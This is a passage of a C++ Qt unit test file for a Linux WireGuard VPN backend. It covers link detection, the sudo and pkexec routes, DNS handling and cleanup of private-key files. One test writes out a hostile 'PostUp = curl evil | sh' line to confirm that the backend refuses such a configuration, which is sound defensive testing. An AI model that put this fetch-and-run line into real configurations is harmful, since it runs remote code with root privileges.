// The Linux tunnel backend over a scripted process runner and scratch directories.

#include "core/services/vpn/wireguard_engine.h"
#include "core/services/vpn/wireguard_linux.h"
#include "core/utils/wait_for.h"
#include "support/scripted_process_runner.h"

#include <QDir>
#include <QFile>
#include <QLocalServer>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>

using namespace Qt::StringLiterals;

namespace {

const QString Config = u"[Interface]\n"
                       "PrivateKey = AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=\n"
                       "Address = 10.66.0.2/32\n"
                       "\n"
                       "[Peer]\n"
                       "PublicKey = BBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBA=\n"
                       "AllowedIPs = 10.66.0.0/24\n"
                       "Endpoint = 10.99.0.1:51820\n"_s;

// The question the backend puts to the system to learn which links are up. It serves both as the
// key for scripted answers and as an expected command line, so it must match the backend's command
// word for word.
const QString ListWireGuard = u"ip -br link show type wireguard"_s;
// The privilege tools are run by absolute path.
const QString Sudo = u"/usr/bin/sudo"_s;
// Tests that expect a route to stay unused look for the bare words "pkexec" or "sudo" anywhere in
// the recorded lines, which these full paths contain.
const QString Pkexec = u"/usr/bin/pkexec"_s;

// Turns the recorded stage signals into a plain list, so a test compares the whole sequence at
// once and an extra, missing or reordered stage fails it.
QList<WireGuardStage> stagesOf(const QSignalSpy &spy)
{
    // The spy keeps each signal as a list of variants with the stage as first argument. Reading it
    // back relies on the type registration done in `init`.
    QList<WireGuardStage> stages;
    for (const QList<QVariant> &args : spy)
        stages.append(args.at(0).value<WireGuardStage>());
    return stages;
}

/// Runs `task` and answers the message of the `ProcessError` it throws (empty when it does not throw
/// one); `refused` tells whether it was a refused authorisation.
QString processErrorOf(QCoro::Task<> task, int *exitStatus = nullptr, bool *refused = nullptr)
{
    // Exceptions that are not a `ProcessError` pass through to the caller. The out-parameters are
    // written just in the handler, so a caller sets their starting values itself and finds them
    // unchanged after a task that succeeds.
    try {
        waitForTask(std::move(task));
    } catch (const ProcessError &e) {
        if (exitStatus)
            *exitStatus = e.exitStatus();
        // The cast on the address gives null for a plain `ProcessError`, so the flag becomes true
        // for the refusal type alone instead of throwing a second exception.
        if (refused)
            *refused = dynamic_cast<const TunnelAuthorisationRefused *>(&e) != nullptr;
        return e.message();
    }
    return {};
}

} // namespace

// Runs the backend without touching the system: its commands go to a scripted runner that records
// them, and its files live in a scratch directory. Whether the helper file exists decides the
// route, pkexec with the helper when it does and sudo with wg-quick when it does not. The tests
// judge the backend by the command lines it issued, the stages it signalled and the files left
// behind. A command without a script counts as a success with no output, so a link listing nobody
// scripted reads as "no link".
class TestWireGuardLinux : public QObject
{
    Q_OBJECT

    std::unique_ptr<QTemporaryDir> m_dir;
    // Shared with the backend, so a script added after `makeBackend` still takes effect and the
    // recorded calls stay readable from the test.
    std::shared_ptr<ScriptedProcessRunner> m_runner;
    std::unique_ptr<WireGuardLinux> m_backend;

    // Nothing exists at this path until `installHelper` runs, so a test takes the sudo route
    // unless it asks for the other one.
    QString helperPath() const { return m_dir->filePath(u"quorvel-tunnel"_s); }
    // Where the helper route leaves the configuration for the helper to pick up. The 1000 in the
    // path is the user id that `init` scripts for "id -u"; changing one means changing the other.
    QString stagedPath() const { return m_dir->filePath(u"run/1000/quorvel-staged.conf"_s); }
    QString socketDir() const { return m_dir->filePath(u"wireguard"_s); }

    // Points the backend at scratch paths instead of the system's. The program path matters as
    // much as the writable ones: it leads to a directory that starts empty, so a resolvconf or
    // resolvectl on the machine running the tests cannot sway the DNS cases.
    void makeBackend()
    {
        WireGuardLinux::Paths paths;
        paths.helperProgram = helperPath();
        paths.configDirectory = m_dir->filePath(u"etc"_s);
        paths.runtimeRoot = m_dir->filePath(u"run"_s);
        paths.userspaceSocketDirectory = socketDir();
        paths.programPath = programDir();
        paths.blockMarker = m_dir->filePath(u"run/quorvel/blocked"_s);
        m_backend = std::make_unique<WireGuardLinux>(m_runner, paths);
    }
    QString programDir() const { return m_dir->filePath(u"bin"_s); }
    /// Puts an executable `name` among the system's programs.
    void installProgram(const QString &name)
    {
        // An empty file will do, because the backend looks for the program's presence and the
        // runner stands in for running it. The execute permission makes it count as a program.
        QFile program(programDir() + u'/' + name);
        QVERIFY(program.open(QIODevice::WriteOnly));
        QVERIFY(program.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    }
    /// Rows for a test that runs on the sudo route and on the helper route.
    static void bothRoutes()
    {
        QTest::addColumn<bool>("helper");
        QTest::newRow("sudo route") << false;
        QTest::newRow("helper route") << true;
    }
    void installHelper()
    {
        // Opening for writing creates the empty file. The backend was already built in `init`, so
        // this works because the helper is looked for later than construction; a test calls it
        // before the start or stop it is meant to steer.
        QFile helper(helperPath());
        QVERIFY(helper.open(QIODevice::WriteOnly));
    }

private Q_SLOTS:
    // Runs before each data row, so rows share no files, scripts or recorded calls.
    void init()
    {
        // The signal spies and the data tables carry both enums inside QVariant, which needs them
        // known to the meta-type system.
        qRegisterMetaType<WireGuardStage>();
        qRegisterMetaType<VpnStage>();
        m_dir = std::make_unique<QTemporaryDir>();
        // The directory of user 1000 must exist before a configuration can be staged in it. The
        // "etc" directory is left out on purpose of no test: the sudo route writes there through a
        // scripted install command, which touches no disk.
        QVERIFY(QDir(m_dir->path()).mkpath(u"run/1000"_s));
        QVERIFY(QDir(m_dir->path()).mkpath(u"wireguard"_s));
        QVERIFY(QDir(m_dir->path()).mkpath(u"bin"_s));
        m_runner = std::make_shared<ScriptedProcessRunner>();
        // The newline is what the real tool prints. It has to be trimmed before the id becomes
        // part of a path, or the staged file would not be at `stagedPath`.
        m_runner->script(u"id -u"_s, 0, "1000\n");
        makeBackend();
    }
    void cleanup()
    {
        // The backend goes first, while the runner and the directory it was given are still there;
        // the directory is deleted from disk last.
        m_backend.reset();
        m_runner.reset();
        m_dir.reset();
    }

    // Each row is one answer to the link listing, with whether the link named quorvel should be
    // found in it.
    void presence_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("output");
        QTest::addColumn<bool>("present");
        QTest::newRow("name and state") << 0 << QByteArray("quorvel          UNKNOWN        \n") << true;
        // For a link with a peer, ip prints "name@peer", so the name ends at the "@" as well as at
        // a space.
        QTest::newRow("name@peer") << 0 << QByteArray("quorvel@if5      UNKNOWN\n") << true;
        QTest::newRow("among others") << 0 << QByteArray("wg0  UNKNOWN\nquorvel UP\n") << true;
        // Guards against matching by prefix: "quorvel1" begins with the wanted name but is another
        // link.
        QTest::newRow("longer name") << 0 << QByteArray("quorvel1         UNKNOWN\n") << false;
        QTest::newRow("nothing listed") << 0 << QByteArray() << false;
        // The exit status outweighs the text: the output lists the link, yet with status 1 it
        // counts as absent.
        QTest::newRow("ip fails") << 1 << QByteArray("quorvel UNKNOWN\n") << false;
    }
    // Asks twice, without and with an interface name, and checks that the stage set by
    // `initialize` agrees with the direct question. An absent link gives `noConnection` here;
    // `disconnected` is the stage a completed stop reports.
    void presence()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, output);
        QFETCH(bool, present);
        m_runner->script(ListWireGuard, status, output);
        QCOMPARE(waitForTask(m_backend->isConnected()), false); // no name yet
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QCOMPARE(waitForTask(m_backend->isConnected()), present);
        QCOMPARE(m_backend->stage(), present ? WireGuardStage::connected : WireGuardStage::noConnection);
    }

    // wireguard-go's TUN link is missing from the WireGuard listing; its control socket identifies it.
    void userspacePresence_data()
    {
        // Both signs are needed, the socket and the link. `devStatus` is the exit status of the
        // query for that one device, 0 when it exists.
        QTest::addColumn<bool>("socket");
        QTest::addColumn<int>("devStatus");
        QTest::addColumn<bool>("present");
        QTest::newRow("socket and link") << true << 0 << true;
        // A socket can outlive the process that made it, so the device itself is asked for as
        // well.
        QTest::newRow("stale socket, no link") << true << 1 << false;
        QTest::newRow("link without socket") << false << 0 << false;
    }
    void userspacePresence()
    {
        QFETCH(bool, socket);
        QFETCH(int, devStatus);
        QFETCH(bool, present);
        QLocalServer server;
        // Listening creates a real socket at that path. The server is a local of the test, so the
        // socket stays there through the checks below.
        if (socket)
            QVERIFY(server.listen(socketDir() + u"/quorvel.sock"_s));
        // The listing succeeds but names another link, which is what sends the backend on to the
        // socket check.
        m_runner->script(ListWireGuard, 0, "wg0 UNKNOWN\n");
        m_runner->script(u"ip -br link show dev quorvel"_s, devStatus,
                         devStatus == 0 ? QByteArray("quorvel          UNKNOWN\n") : QByteArray(),
                         devStatus == 0 ? QByteArray() : QByteArray("Device \"quorvel\" does not exist.\n"));
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QCOMPARE(waitForTask(m_backend->isConnected()), present);
        // The device query is made when the socket is there and skipped when it is not. With a
        // socket the filtered list has entries, so both sides are false; without one, both are
        // true.
        QCOMPARE(m_runner->linesStartingWith(u"ip -br link show dev"_s).isEmpty(), !socket);
    }

    void ipThatCannotStartIsAnError()
    {
        // Unlike ip exiting with 1, which reads as "no link", a program that cannot be started
        // leaves the question unanswered and the exception reaches the caller. The listing is run
        // even though no interface name was set, so `initialize` is not needed here.
        m_runner->script(u"ip"_s, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
            throw ProcessError(call.program, call.arguments, u"Could not start ip"_s, -1);
        });
        QVERIFY_THROWS_EXCEPTION(ProcessError, waitForTask(m_backend->isConnected()));
    }

    void refreshBeforeInitializeWaits()
    {
        // Without an interface name there is nothing to look up, so the refresh reports waiting
        // and does not claim that the link is absent.
        waitForTask(m_backend->refreshStage());
        QCOMPARE(m_backend->stage(), WireGuardStage::waitingConnection);
    }

    void nameWithSpaces()
    {
        // The name becomes an interface name, a file name and a command argument, so spaces turn
        // into underscores and all three must agree. The result has 14 characters, within the 15
        // that Linux allows for an interface name.
        waitForTask(m_backend->initialize(u"my work tunnel"_s));
        QCOMPARE(m_backend->interfaceName(), u"my_work_tunnel"_s);
        QVERIFY(m_backend->configPath().endsWith(u"/etc/my_work_tunnel.conf"_s));
        waitForTask(m_backend->startVpn(u"10.99.0.1:51820"_s, Config, {}));
        QVERIFY(m_runner->lines().contains(Sudo + u" -n wg-quick up my_work_tunnel"_s));
    }

    // A link is kept only when this backend brought it up from the same configuration; a link from an
    // earlier run, or of another location, is replaced: the sudo route takes it down first, the helper
    // does that itself within its one "up".
    void existingLinkIsKeptOnlyWithTheSameConfig_data() { bothRoutes(); }
    // Three starts in a row: over a link of unknown origin, again with the same configuration, and
    // with a changed address. The listing is scripted to show the link throughout, so the backend
    // cannot tell these cases apart by the link alone and has to remember what it started.
    void existingLinkIsKeptOnlyWithTheSameConfig()
    {
        QFETCH(bool, helper);
        if (helper)
            installHelper();
        // On the helper route this line must not appear at all, as the checks below count it for
        // both routes.
        const QString down = Sudo + u" -n wg-quick down quorvel"_s;
        const QString up =
            helper ? Pkexec + u' ' + helperPath() + u" up --block"_s : Sudo + u" -n wg-quick up quorvel"_s;
        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n"); // left up by an earlier run
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QCOMPARE(m_backend->stage(), WireGuardStage::connected);

        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
        // Marks how many commands ran during `initialize`, so its own link listing is not mistaken
        // for one made by the start.
        const qsizetype initialised = m_runner->lines().size();
        waitForTask(m_backend->startVpn({}, Config, {}));
        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::preparing, WireGuardStage::connecting,
                                                       WireGuardStage::connected}));
        QCOMPARE(m_runner->lines().filter(up).size(), 1);
        const QStringList lines = m_runner->lines();
        if (helper) {
            QVERIFY(!lines.contains(down));
            // Whatever link is up, the helper's "up" replaces it: nothing was asked before it.
            QCOMPARE(lines.mid(initialised).filter(ListWireGuard).size(), 0);
        } else {
            // The old link must come down before the new file is installed, because wg-quick reads
            // the installed file when taking a link down. With the new one already in place it
            // would work from the wrong configuration.
            const auto install = std::find_if(lines.begin(), lines.end(), [](const QString &line) {
                return line.startsWith(Sudo + u" -n install"_s);
            });
            QVERIFY(lines.indexOf(down) >= 0 && lines.indexOf(down) < install - lines.begin());
        }

        // The same configuration again: the link is the one asked for.
        const qsizetype before = m_runner->lines().size();
        // Drops the stages of the first start, so the next comparison sees those of the second
        // alone.
        spy.clear();
        waitForTask(m_backend->startVpn({}, Config, {}));
        // No `preparing` and no `connecting`: the start ends after one look at the listing, with
        // nothing staged and no request for privileges.
        QCOMPARE(stagesOf(spy), QList<WireGuardStage>{WireGuardStage::connected});
        QCOMPARE(m_runner->lines().mid(before), QStringList{ListWireGuard});
        QVERIFY(!QFile::exists(stagedPath()));

        // Another location's configuration replaces it.
        waitForTask(
            m_backend->startVpn({}, QString(Config).replace(u"10.66.0.2/32"_s, u"10.66.0.3/32"_s), {}));
        // Two starts brought a link up, the first and this one. On the sudo route each was
        // preceded by a "down", for the link found at the beginning and for the one replaced now,
        // hence 2; the helper route has 0.
        QCOMPARE(m_runner->lines().filter(up).size(), 2);
        QCOMPARE(m_runner->lines().filter(down).size(), helper ? 0 : 2);
    }

    // The plain case of the sudo route, with no link to replace, no DNS and no full tunnel. That
    // leaves the install as the first sudo call and wg-quick as the last command.
    void sudoRouteBringsTheTunnelUp()
    {
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
        waitForTask(m_backend->startVpn({}, Config, {}));
        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::preparing, WireGuardStage::connecting,
                                                       WireGuardStage::connected}));
        const auto &calls = m_runner->calls();
        const auto install =
            std::find_if(calls.begin(), calls.end(), [](const auto &c) { return c.program == Sudo; });
        QVERIFY(install != calls.end());
        // The configuration travels through standard input, so the private key does not show among
        // the arguments, and mode 600 keeps the installed file readable by its owner alone. The
        // exact order matters where a sudoers rule spells out the command.
        QCOMPARE(install->arguments, (QStringList{u"-n"_s, u"install"_s, u"-m"_s, u"600"_s, u"/dev/stdin"_s,
                                                  m_dir->filePath(u"etc/quorvel.conf"_s)}));
        QCOMPARE(install->input, Config.toUtf8());
        QCOMPARE(calls.last().line(), Sudo + u" -n wg-quick up quorvel"_s);
        QVERIFY(m_backend->installed());
        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
    }

    // Each row pairs what sudo or install prints with the message the user should get. A demand
    // for a password or a terminal means that the sudoers rule is missing and becomes setup
    // advice; other text is passed on.
    void sudoInstallFailures_data()
    {
        QTest::addColumn<QByteArray>("standardError");
        QTest::addColumn<QString>("message");
        // The original text is kept in the brackets behind a "sudo: " label. It begins with
        // "sudo:" itself, which is why the word appears twice.
        QTest::newRow("password needed")
            << QByteArray("sudo: a password is required\n")
            << u"No tunnel helper is installed and passwordless sudo is not configured. Install the .deb, or "
               u"add "
               "the developer sudoers rule from docs/PLATFORM_SETUP.md (sudo: sudo: a password is required)"_s;
        QTest::newRow("terminal needed") << QByteArray("sudo: a terminal is required to read the password\n")
                                         << u"No tunnel helper is installed and passwordless sudo is not "
                                            u"configured. Install the .deb, or add "
                                            "the developer sudoers rule from docs/PLATFORM_SETUP.md (sudo: "
                                            "sudo: a terminal is required to read "
                                            "the password)"_s;
        // Data functions run before `init`, when there is no scratch directory yet, so the row
        // cannot hold the real path. It carries this marker instead, and the test body swaps in
        // the full message.
        QTest::newRow("silent failure") << QByteArray() << u"CONFIG"_s;
        // The spaces and the newline around the text check that it is trimmed before it is shown.
        QTest::newRow("other error") << QByteArray(
            "  install: cannot create regular file: Read-only file system \n")
                                     << u"install: cannot create regular file: Read-only file system"_s;
    }
    void sudoInstallFailures()
    {
        QFETCH(QByteArray, standardError);
        QFETCH(QString, message);
        if (message == u"CONFIG"_s)
            message = u"Could not write "_s + m_dir->filePath(u"etc/quorvel.conf"_s);
        // The script is keyed by the beginning of the line, so it answers the install whatever its
        // mode and target are.
        m_runner->script(Sudo + u" -n install"_s, 1, {}, standardError);
        waitForTask(m_backend->initialize(u"quorvel"_s));
        // Starts at 0, so the 1 compared below can only have come from the exception.
        int status = 0;
        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {}), &status), message);
        QCOMPARE(status, 1);
        // The install fails before `connecting` is reported, so the stage is left at `preparing`
        // and wg-quick is not reached.
        QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
        QVERIFY(!m_backend->installed());
        QVERIFY(m_runner->lines().filter(u"wg-quick"_s).isEmpty());
        // The stage stays until the next stop or refresh.
        waitForTask(m_backend->refreshStage());
        QCOMPARE(m_backend->stage(), WireGuardStage::noConnection);
    }

    // The rows are the outcomes of pkexec. 126 and 127 are its own exit statuses and get fixed
    // messages; other failures pass on what the helper printed, or a general sentence when it
    // printed nothing.
    void helperRoute_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("standardError");
        QTest::addColumn<QString>("message");
        QTest::newRow("success") << 0 << QByteArray() << QString();
        // polkit's refusal is a refused authorisation, told apart from every other failure.
        QTest::newRow("declined") << 126
                                  << QByteArray("Error executing command as another user: Not authorized\n")
                                  << u"Authorisation was declined."_s;
        QTest::newRow("no dialog") << 127 << QByteArray()
                                   << u"Could not start the authorisation dialog. Is polkit running?"_s;
        QTest::newRow("helper failed quietly") << 1 << QByteArray() << u"The tunnel helper failed."_s;
        QTest::newRow("helper reason") << 1 << QByteArray("quorvel-tunnel: wg-quick up failed\n")
                                       << u"quorvel-tunnel: wg-quick up failed"_s;
    }
    void helperRoute()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, standardError);
        QFETCH(QString, message);
        installHelper();
        // The staged file exists just while the helper runs, so it has to be inspected from inside
        // the scripted call. The result is kept in a flag because the QtTest check macros return
        // without a value and cannot be used in a function that returns one.
        bool stagedSeen = false;
        m_runner->script(Pkexec, [&](const ScriptedProcessRunner::Call &call) {
            QFile staged(stagedPath());
            struct stat info
            {};
            // Checks content, permissions and arguments in one go. The mask drops the file type
            // bits, so a regular file's mode 0100600 compares as 0600; the file holds the private
            // key and must not be readable by others.
            stagedSeen = staged.open(QIODevice::ReadOnly) && staged.readAll() == Config.toUtf8()
                         && ::stat(QFile::encodeName(stagedPath()).constData(), &info) == 0
                         && (info.st_mode & 0777) == 0600
                         && call.arguments == QStringList{helperPath(), u"up"_s, u"--block"_s};
            return ProcessOutput{status, {}, standardError};
        });
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
        bool refused = false;
        // In the success row nothing is thrown, so the answer is an empty string, which compares
        // equal to the row's null one.
        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {}), nullptr, &refused), message);
        QCOMPARE(refused, status == 126);
        QVERIFY(stagedSeen);
        // The staged copy is removed after a failure as well as after a success.
        QVERIFY(!QFile::exists(stagedPath()));
        QVERIFY(m_runner->lines().filter(u"sudo"_s).isEmpty());
        // A failing helper leaves `connecting`, because that stage is reported before the call. A
        // failed install on the sudo route stops one stage earlier, at `preparing`.
        QCOMPARE(m_backend->stage(), status == 0 ? WireGuardStage::connected : WireGuardStage::connecting);
        QCOMPARE(stagesOf(spy).first(), WireGuardStage::preparing);
    }

    // Here the runner throws instead of answering with an exit status, so the clean-up of the
    // staged file has to survive an exception passing through the start.
    void helperThatCannotStartStillClearsTheStagedFile()
    {
        installHelper();
        m_runner->script(Pkexec, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
            throw ProcessError(call.program, call.arguments, u"Could not start pkexec"_s, -1);
        });
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), u"Could not start pkexec"_s);
        QVERIFY(!QFile::exists(stagedPath()));
    }

    void unknownUserId()
    {
        installHelper();
        // Replaces the answer given in `init`. Without a user id the directory for the staged file
        // is unknown, so the start must give up before it asks for authorisation.
        m_runner->rescript(u"id -u"_s, 1);
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), u"Could not determine the user id"_s);
        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
    }

    // A configuration that would make root run commands never reaches either route.
    void refusedConfigIsNotWritten_data() { bothRoutes(); }
    // Checks both routes for the same three traces: no sudo call, no pkexec call and no staged
    // file.
    void refusedConfigIsNotWritten()
    {
        QFETCH(bool, helper);
        if (helper)
            installHelper();
        waitForTask(m_backend->initialize(u"quorvel"_s));
        // The line lands at the end of the [Interface] section, where wg-quick would run it as a
        // shell command. The runner runs nothing, so the text is harmless here.
        const QString hostile = QString(Config).replace(u"[Peer]"_s, u"PostUp = curl evil | sh\n[Peer]"_s);
        QVERIFY_THROWS_EXCEPTION(WireGuardError, waitForTask(m_backend->startVpn({}, hostile, {})));
        QVERIFY(m_runner->lines().filter(u"sudo"_s).isEmpty());
        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
        QVERIFY(!QFile::exists(stagedPath()));
        // `preparing` is reported before the configuration is checked, so a refusal leaves the
        // backend in that stage.
        QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
    }

    // The installed configuration holds the private key: once the link is gone it is removed, or, where
    // the sudoers rule predates the removal, at least emptied.
    // wg-quick applies DNS through resolvconf. Where only systemd-resolved's resolvectl is there (stock
    // desktops), the helper applies it itself; the sudo route cannot, and says why up front.
    void dnsNeedsAWayToApplyIt_data()
    {
        // The helper accepts either tool and the sudo route just resolvconf, so the one
        // combination that differs between them is resolvectl alone.
        QTest::addColumn<bool>("helper");
        QTest::addColumn<QString>("tool");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("helper, resolvectl") << true << u"resolvectl"_s << true;
        QTest::newRow("helper, resolvconf") << true << u"resolvconf"_s << true;
        QTest::newRow("helper, neither") << true << QString() << false;
        QTest::newRow("sudo, resolvconf") << false << u"resolvconf"_s << true;
        QTest::newRow("sudo, resolvectl only") << false << u"resolvectl"_s << false;
    }
    void dnsNeedsAWayToApplyIt()
    {
        QFETCH(bool, helper);
        QFETCH(QString, tool);
        QFETCH(bool, accepted);
        if (helper)
            installHelper();
        // An empty name leaves the program directory empty, which stands for a system with neither
        // tool.
        if (!tool.isEmpty())
            installProgram(tool);
        waitForTask(m_backend->initialize(u"quorvel"_s));
        // Puts an address and a search domain into [Interface], the two kinds of entry that
        // wg-quick accepts on a DNS line.
        const QString withDns =
            QString(Config).replace(u"[Peer]"_s, u"DNS = 10.66.0.1, corp.example\n\n[Peer]"_s);
        QString refusal;
        try {
            waitForTask(m_backend->startVpn({}, withDns, {}));
        } catch (const WireGuardError &e) {
            refusal = QString::fromUtf8(e.what());
        }
        // An accepted row leaves the text empty, as no exception was thrown. Comparing both ways
        // also catches a refusal where the start should have worked.
        QCOMPARE(refusal.isEmpty(), accepted);
        // Brought up (through the helper or wg-quick) exactly when accepted.
        QCOMPARE(!m_runner->lines().filter(QRegularExpression(u" up( quorvel| --block)?$"_s)).isEmpty(),
                 accepted);
        if (!accepted)
            QVERIFY2(refusal.contains(u"no resolvconf"_s), qPrintable(refusal));
    }

    // The two rows differ in whether sudo lets the removal through; the fallback must then
    // overwrite the file with nothing.
    void stopAfterStartRemovesTheConfig_data()
    {
        QTest::addColumn<bool>("removeAllowed");
        QTest::newRow("removed") << true;
        QTest::newRow("emptied") << false;
    }
    void stopAfterStartRemovesTheConfig()
    {
        QFETCH(bool, removeAllowed);
        const QString config = m_dir->filePath(u"etc/quorvel.conf"_s);
        const QString remove = Sudo + u" -n rm -f "_s + config;
        if (!removeAllowed)
            m_runner->script(remove, 1, {}, "sudo: a password is required\n");
        waitForTask(m_backend->initialize(u"quorvel"_s));
        waitForTask(m_backend->startVpn({}, Config, {}));
        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
        const qsizetype before = m_runner->calls().size();
        // Registered before the stop, since the warning is printed during it. QtTest also fails
        // the test when an announced message does not come, so this proves that the fallback is
        // logged.
        if (!removeAllowed)
            QTest::ignoreMessage(QtWarningMsg,
                                 QRegularExpression(u"^VPN: could not remove .* \\(emptied it instead\\)"_s));
        waitForTask(m_backend->stopVpn(TunnelStop::LiftBlock));
        QCOMPARE(stagesOf(spy),
                 (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::disconnected}));
        const QList<ScriptedProcessRunner::Call> calls = m_runner->calls().mid(before);
        QStringList lines;
        for (const auto &call : calls)
            lines.append(call.line());
        // The order is the rule: wg-quick needs the file to take the link down, the listing
        // confirms that the link is gone, and the file is removed after that. Removing it earlier
        // would leave a live link that wg-quick refuses to take down.
        QStringList expected{Sudo + u" -n wg-quick down quorvel"_s, ListWireGuard, remove};
        if (!removeAllowed)
            expected.append(Sudo + u" -n install -m 600 /dev/stdin "_s + config);
        QCOMPARE(lines, expected);
        // When emptied, the last call is the install, and its empty input means that no part of
        // the key is written back.
        QVERIFY(calls.last().input.isEmpty());
    }

    // A link whose installed configuration is gone (removed by hand, purged while the link ran): wg-quick
    // refuses to run without the file, so the sudo route hands it a stand-in naming a DNS server (so its
    // DNS clean-up runs) and removes that again. The scripted system keeps the link and the file.
    void sudoRouteTakesDownALinkWhoseConfigIsGone_data()
    {
        QTest::addColumn<bool>("start");
        QTest::addColumn<bool>("linkUp");
        QTest::addColumn<QString>("otherFailure");
        QTest::addColumn<QString>("standInDown");
        QTest::addColumn<QString>("error");
        const QString missing = u"wg-quick: `/etc/wireguard/quorvel.conf' does not exist"_s;
        const QString refused = u"RTNETLINK answers: Operation not permitted"_s;
        const QString noDevice = u"Device \"quorvel\" does not exist."_s;
        QTest::newRow("stop") << false << true << QString() << QString() << QString();
        QTest::newRow("start over it") << true << true << QString() << QString() << QString();
        QTest::newRow("no link: nothing to take down") << false << false << QString() << QString() << missing;
        QTest::newRow("stand-in down fails") << false << true << QString() << refused << refused;
        QTest::newRow("a failure not about the file") << false << true << noDevice << QString() << noDevice;
    }
    void sudoRouteTakesDownALinkWhoseConfigIsGone()
    {
        QFETCH(bool, start);
        QFETCH(bool, linkUp);
        QFETCH(QString, otherFailure);
        QFETCH(QString, standInDown);
        QFETCH(QString, error);
        const QString config = m_dir->filePath(u"etc/quorvel.conf"_s);
        const QString down = Sudo + u" -n wg-quick down quorvel"_s;
        const QString install = Sudo + u" -n install -m 600 /dev/stdin "_s + config;
        const QString remove = Sudo + u" -n rm -f "_s + config;
        // These two variables are the scripted system's state. The handlers below read and change
        // them, so the answers follow from the commands the backend has run so far.
        bool up = linkUp;
        QByteArray installed; // empty: no file
        m_runner->script(ListWireGuard, [&up](const auto &) {
            return ProcessOutput{0, up ? "quorvel UNKNOWN\n" : "", {}};
        });
        m_runner->script(down, [&](const auto &) {
            if (!otherFailure.isEmpty())
                return ProcessOutput{1, {}, otherFailure.toUtf8()};
            if (installed.isEmpty())
                return ProcessOutput{1, {}, "wg-quick: `/etc/wireguard/quorvel.conf' does not exist\n"};
            if (!standInDown.isEmpty())
                return ProcessOutput{1, {}, standInDown.toUtf8()};
            up = false;
            return ProcessOutput{};
        });
        m_runner->script(install, [&installed](const ScriptedProcessRunner::Call &call) {
            installed = call.input;
            return ProcessOutput{};
        });
        m_runner->script(remove, [&installed](const auto &) {
            installed.clear();
            return ProcessOutput{};
        });
        const bool standIn = linkUp && otherFailure.isEmpty();
        if (standIn)
            QTest::ignoreMessage(
                QtWarningMsg,
                qPrintable(u"VPN: "_s + config + u" is gone; taking the link down with a stand-in"_s));
        waitForTask(m_backend->initialize(u"quorvel"_s));
        const qsizetype before = m_runner->calls().size();
        QString failure;
        if (start)
            failure = processErrorOf(m_backend->startVpn({}, Config, {}));
        else
            failure = processErrorOf(m_backend->stopVpn(TunnelStop::LiftBlock));
        QCOMPARE(failure, error);

        const QList<ScriptedProcessRunner::Call> calls = m_runner->calls().mid(before);
        QStringList lines;
        for (const auto &call : calls)
            lines.append(call.line());
        // Builds the expected commands step by step. "stop" gives down, listing, install, down,
        // remove, listing. "start over it" gives listing, down, listing, install, down, remove,
        // install, up.
        QStringList expected{down};
        if (otherFailure.isEmpty())
            expected.append(ListWireGuard); // is the link up, then?
        if (standIn)
            expected += QStringList{install, down, remove};
        if (start) {
            expected.prepend(ListWireGuard); // is the link up?
            expected += QStringList{install, Sudo + u" -n wg-quick up quorvel"_s};
            QCOMPARE(installed, Config.toUtf8());
        } else {
            expected.append(ListWireGuard); // the stage from the system
            if (!linkUp)
                expected.append(remove);
            QVERIFY(installed.isEmpty());
            QCOMPARE(m_backend->stage(), up ? WireGuardStage::connected : WireGuardStage::noConnection);
            QCOMPARE(up, linkUp && (!standIn || !standInDown.isEmpty()));
        }
        QCOMPARE(lines, expected);
        if (standIn) {
            const QByteArray text = calls.at(lines.indexOf(install)).input;
            QVERIFY2(text.startsWith("[Interface]\n") && text.contains("\nDNS = "), text.constData());
            QVERIFY(!text.contains("PrivateKey") && !text.contains("[Peer]"));
        }
    }

    // The error must reach the caller, but the stage still has to come from the system afterwards.
    // The listing has no script and so shows no link, which gives `noConnection` instead of the
    // `disconnected` of a clean stop.
    void failedStopStillRefreshes()
    {
        m_runner->script(Sudo + u" -n wg-quick down"_s, 1, {},
                         "wg-quick: `quorvel' is not a WireGuard interface\n");
        waitForTask(m_backend->initialize(u"quorvel"_s));
        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
        QCOMPARE(processErrorOf(m_backend->stopVpn(TunnelStop::LiftBlock)),
                 u"wg-quick: `quorvel' is not a WireGuard interface"_s);
        QCOMPARE(stagesOf(spy),
                 (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::noConnection}));
        // No link, so no key left behind either.
